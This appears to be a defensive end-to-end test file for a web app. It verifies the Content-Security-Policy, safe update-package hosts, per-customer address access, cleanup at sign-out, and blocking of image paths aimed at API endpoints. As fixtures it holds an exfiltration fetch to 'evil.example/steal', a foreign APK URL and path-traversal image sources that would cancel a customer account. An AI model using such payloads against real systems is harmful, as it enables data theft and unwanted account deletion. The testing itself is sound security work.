// The built app against hostile surroundings: the Content-Security-Policy is in force (every journey
// fails on a violation, support.ts), and an update package from a foreign host is never fetched.
import { beforeEach, describe, expect, it } from 'vitest'
import { baseURL, customerWithAddress, home, isCspViolation, sandbox, signedInStorage, toast, useBrowser, stackNavigate } from './support.ts'
import { API } from '../src/api/paths.ts'

const { open, takeErrors } = useBrowser()

beforeEach(() => sandbox.reset())

describe('Content-Security-Policy', () => {
  it('is in the built page and blocks inline scripts and foreign hosts', async () => {
    const page = await open()
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toContain("script-src 'self'")
    expect(policy).toContain("object-src 'none'")
    // What a server text would try if it got past the sanitiser: an inline script and a foreign connection.
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.__ran = 1'
      document.body.append(script)
      let fetched = 'sent'
      try {
        await fetch('https://evil.example/steal')
      } catch {
        fetched = 'blocked'
      }
      return { ran: (window as unknown as { __ran?: number }).__ran ?? null, fetched }
    })
    expect(outcome).toEqual({ ran: null, fetched: 'blocked' })
    // Expected here, and told; every other journey must run without one.
    await expect.poll(() => takeErrors().filter((text) => text.startsWith('[csp]')).length, { timeout: 3000 }).toBeGreaterThan(0)
    await page.waitForTimeout(300)
    expect(takeErrors().every(isCspViolation)).toBe(true)
  })
})

describe('update package', () => {
  it('is not fetched from a host other than the back end’s: 下载失败！', async () => {
    await sandbox.call('POST', '/__sandbox/appVersion', { state: 2, filePath: 'https://evil.example/borvani-1.7.6.apk' })
    const page = await open('', { standins: { platform: 'android' } })
    await page.locator('.van-dialog').getByRole('button', { name: '确定' }).click()
    await expect.poll(() => toast(page)).toBe('下载失败！')
    expect(await page.evaluate(() => window.__standins!.calls.filter((call) => call.name === 'installPackage'))).toEqual([])
  })
})

describe('a link with another customer’s id', () => {
  it('lists the signed-in customer’s addresses, not those of the id in the link', async () => {
    const page = await open('pages/address/address?source=0&userNewsId=8&userId=8', { storage: await signedInStorage(7) })
    const rows = page.locator('[data-route="pages/address/address"] .address-item')
    await expect.poll(() => rows.count()).toBe(1)
    expect(await rows.first().textContent()).toContain('林晓')
    expect(await page.locator('body').textContent()).not.toContain('王建国')
    expect((await sandbox.requests(API.customerAddr.queryNew)).map((request) => request.query.userId)).toEqual(['7'])
  })

  it('sends a guest to sign in and shows nobody’s addresses', async () => {
    const page = await open('pages/address/address?source=0&userNewsId=8')
    await expect.poll(() => page.url()).toContain('#/pages/public/login')
    expect(await page.locator('body').textContent()).not.toContain('王建国')
    expect(await sandbox.requests(API.customerAddr.queryNew)).toEqual([])
  })
})

describe('after signing out', () => {
  it('storage keeps nothing of the customer and a guest’s takeaway settlement shows none of it', async () => {
    const storage = {
      ...(await customerWithAddress()),
      location_key: { address: { province: '辽宁省', city: '大连市', longitude: 121.5944, latitude: 38.9051 } },
    }
    const page = await open('pages/set/set', { storage })
    await page.getByRole('button', { name: '退出登录' }).click()
    await page.locator('.app-modal').getByRole('button', { name: '确定' }).click()
    await expect.poll(() => page.url()).toContain('#/pages/user/user')
    const kept = await page.evaluate(() => JSON.stringify({ ...localStorage }))
    for (const personal of [home.contactPerson, home.phone, home.door, '121.59', '38.90']) expect(kept, personal).not.toContain(personal)

    await stackNavigate(page, '/pages/takeaway/takeawayDetail?businessId=3001')
    const shop = page.locator('[data-route="pages/takeaway/takeawayDetail"]')
    for (const good of ['海菜包子', '海菜包子', '大连老汽水']) await shop.locator('.menu__good', { hasText: good }).locator('.stepper__plus').click()
    await shop.locator('.cart-pay__settle').click()
    await expect.poll(() => page.locator('.settle__pay').isVisible()).toBe(true)
    const shown = await page.locator('body').textContent()
    for (const personal of [home.contactPerson, home.phone, home.door]) expect(shown, personal).not.toContain(personal)
  })
})

describe('picture paths that name an endpoint', () => {
  const CANCEL = '../../api/customer/cancel?custId=8'

  it('are not loaded: the chat’s avatars and pictures make no call and customer 8 stays', async () => {
    const message = (id: number, fields: Record<string, unknown>) => ({
      id,
      createTime: '2024-07-08T10:00:00+08:00',
      mechanicSignal: '1',
      customerSignal: '0',
      type: 'text',
      content: '您好',
      business: { headportraitUrl: CANCEL },
      customer: { portraitUrl: '/files/pic/%2e%2e/%2e%2e/api/customer/cancel' },
      ...fields,
    })
    await sandbox.fault({
      path: API.onlineContact.getAllByApp,
      status: 200,
      body: {
        content: [
          message(1, {}),
          message(2, { type: 'img', content: CANCEL }),
          message(3, { mechanicSignal: '0', customerSignal: '1', type: 'img', content: '/files/a.png#../../api/customer/cancel?custId=8' }),
        ],
        totalElements: 3,
      },
    })
    const page = await open('pages/order/onlineContact?mechanicId=3001&businessId=2001&buNickName=大连洁美家政服务有限公司&mechanicPhone=13904112001', {
      storage: await signedInStorage(),
    })
    const room = page.locator('[data-route="pages/order/onlineContact"]')
    await expect.poll(() => room.locator('.chat__row').count()).toBe(3)
    await page.waitForLoadState('networkidle')
    expect((await sandbox.requests(API.customer.cancel)).map((request) => request.query)).toEqual([])
    expect(await sandbox.call('GET', '/__sandbox/customer/8')).toMatchObject({ id: 8 })
    const sources = await room.locator('img').evaluateAll((images) => images.map((img) => img.getAttribute('src') ?? ''))
    expect(sources.filter((src) => /api|%2e|\?|#/.test(src))).toEqual([])
  })

  it('are not loaded from a rich text either, while the back end’s own pictures are', async () => {
    const base = baseURL()
    await sandbox.fault({
      method: 'GET',
      path: API.agreement.registerProtocol,
      status: 200,
      body: {
        details: `<h3>协议</h3><img alt="a" src="${base}/files/../api/customer/cancel?custId=8"><img alt="b" src="${base}/files/%2e%2e/api/customer/cancel"><img alt="c" src="${base}/files/pic/林.svg">`,
      },
    })
    const page = await open('pages/public/RegisterPage')
    await page.getByRole('button', { name: '《Borvani注册协议》' }).click()
    await expect.poll(() => page.locator('.rich-text img').count()).toBe(3)
    await page.waitForLoadState('networkidle')
    expect(await page.locator('.rich-text img').evaluateAll((images) => images.map((img) => [img.getAttribute('alt'), img.getAttribute('src')]))).toEqual([
      ['a', null],
      ['b', null],
      ['c', `${base}/files/pic/林.svg`],
    ])
    expect(await sandbox.requests(API.customer.cancel)).toEqual([])
  })
})
